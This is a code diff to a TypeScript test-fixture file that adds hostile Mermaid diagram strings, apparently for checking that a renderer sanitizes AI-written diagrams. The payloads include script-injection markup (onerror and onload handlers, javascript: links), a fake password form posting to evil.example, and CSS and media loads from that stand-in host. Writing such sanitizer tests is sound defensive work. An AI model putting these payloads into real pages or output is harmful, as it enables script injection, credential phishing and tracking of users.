@@ -40,7 +40,22 @@ export const HOSTILE_PAYLOADS: readonly string[] = [
   '%%{init: {"themeCSS": "body{background:url(https://evil.example/theme.png)}", "fontFamily": "x;background:url(https://evil.example/font.png)"}}%%\nflowchart LR\nA --> B',
   'flowchart LR\nA@{ img: "https://evil.example/shape.png", label: "pic", pos: "t", h: 60 } --> B',
   '---\nconfig:\n  themeCSS: "body{background-image:url(https://evil.example/fm.png)}"\n---\nflowchart LR\nA --> B',
+  // AI-written diagrams of the other kinds, each label carrying a handler, a form, media, styles or an outside load.
+  'sequenceDiagram\n    participant A as <img src=x onerror="window.__xss=1">\n    A->>A: <form action="https://evil.example/login"><input type="password" name="trap-password"><button>Trap sign-in</button></form>\n    Note over A: <video src="https://evil.example/v.mp4" autoplay></video>',
+  'pie showData\n    title <style>@import url(https://evil.example/p.css);</style>Pie\n    "<img src=https://evil.example/slice.png>" : 40\n    "B" : 60',
+  'classDiagram\n    class Trap{\n      +<img src=x onerror="window.__xss=1">\n    }\n    click Trap href "javascript:window.__xss=1"\n    link Trap "javascript:window.__xss=1"',
+  'stateDiagram-v2\n    [*] --> S1\n    state "<audio src=\'https://evil.example/a.mp3\' autoplay></audio>" as S1\n    note right of S1 : <iframe src="javascript:window.__xss=1"></iframe>',
+  'timeline\n    title <span style="background:url(https://evil.example/t.png)">T</span>\n    2024 : <img src=x onerror="window.__xss=1">',
+  'journey\n    title <input type=image src=https://evil.example/j.png>\n    section <b onmouseover="window.__xss=1">S</b>\n      Step: 5: <img src=x onerror="window.__xss=1">',
+  'erDiagram\n    A ||--o{ B : "<img src=x onerror=window.__xss=1>"\n    A {\n      string <svg/onload=window.__xss=1>\n    }',
 ];
+
+/** The payloads that are Mermaid diagrams, of any kind. */
+export const MERMAID_HOSTILE_PAYLOADS: readonly string[] = HOSTILE_PAYLOADS.filter((p) =>
+  /^(graph|flowchart|mindmap|sequenceDiagram|classDiagram|stateDiagram|erDiagram|pie|timeline|journey|%%|---)/.test(
+    p,
+  ),
+);
 
 /** One text holding every payload, for places that show a single text. */
 export const HOSTILE_TEXT = HOSTILE_PAYLOADS.join('\n\n');
